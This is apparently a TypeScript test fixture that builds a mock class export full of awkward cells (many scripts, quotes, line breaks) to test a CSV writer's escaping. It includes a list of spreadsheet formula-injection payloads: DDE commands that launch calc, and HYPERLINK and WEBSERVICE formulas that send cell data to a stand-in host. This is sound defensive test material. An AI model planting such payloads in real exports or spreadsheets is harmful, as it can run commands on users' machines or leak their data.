// A class whose spreadsheet holds every awkward cell: every script, separators,
// quotes, line breaks and the classic formula payloads.
import type { ClassExport, ExportQuestion } from '../csvExport';

/** Text in every script the class is asked in, and the cells that break naive writers. */
export const AWKWARD_TEXTS = [
  'Why is the sky blue during the day?',
  'Ελληνικά: γιατί ο ουρανός είναι μπλε;',
  'Почему небо голубое?',
  'למה השמיים כחולים',
  'لماذا السماء زرقاء',
  'आसमान नीला क्यों है?',
  'ทำไมท้องฟ้าเป็นสีฟ้า',
  '为什么天空是蓝色的？',
  'なぜ空は青いのですか？',
  '하늘은 왜 파란가요?',
  'Emoji 🤔👍🏽 and ZWJ 👩‍🔬',
  'commas, inside, cells',
  'She said "why?" and ""left""',
  'line one\nline two\r\nline three',
  'trailing space ',
  "'already quoted",
];

/** The classic payloads: each would run as a formula or a command without the guard. */
export const FORMULA_PAYLOADS = [
  '=1+2',
  '=HYPERLINK("http://example.org/?x="&A1,"click")',
  '+SUM(1,2)',
  '-2+3',
  "@SUM(1+1)*cmd|' /C calc'!A0",
  "=cmd|' /C calc'!A0",
  '\t=1+1',
  '\r=1+1',
  '=WEBSERVICE("http://example.org")',
];

export const at = (minute: number) => `2026-12-14T09:${String(minute).padStart(2, '0')}:00.000Z`;

export function question(i: number, body: string, patch: Partial<ExportQuestion> = {}): ExportQuestion {
  return {
    id: `q${i}`,
    session_id: 's1',
    body,
    status: 'active',
    votes_count: i,
    created_at: at(i),
    answered_at: null,
    reply: null,
    reactions: {},
    ...patch,
  };
}

export function classWith(questions: ExportQuestion[]): ClassExport {
  return {
    session: { id: 's1', code: 'ABC234', title: null, created_at: at(0), closed_at: null },
    questions,
    polls: [
      {
        id: 'p1',
        status: 'closed',
        question: '=1+1 is?',
        options: ['2', '-2', 'Ελληνικά, "two"'],
        counts: [3, 1, 0],
        total: 4,
      },
      {
        id: 'p2',
        status: 'closed',
        question: 'Which are prime?',
        kind: 'multiple',
        options: ['2', '4'],
        counts: [2, 1],
        total: 2,
        quiz: true,
        correct: [0],
      },
    ],
  };
}

/** Every awkward text as a question, answered, with a reply of another awkward text. */
export function awkwardClass(): ClassExport {
  const texts = [...AWKWARD_TEXTS, ...FORMULA_PAYLOADS];
  return classWith(
    texts.map((body, i) =>
      question(i, body, {
        status: 'answered',
        answered_at: at(i + 1),
        reply: texts[texts.length - 1 - i],
        reactions: { like: i, think: 1 },
      }),
    ),
  );
}
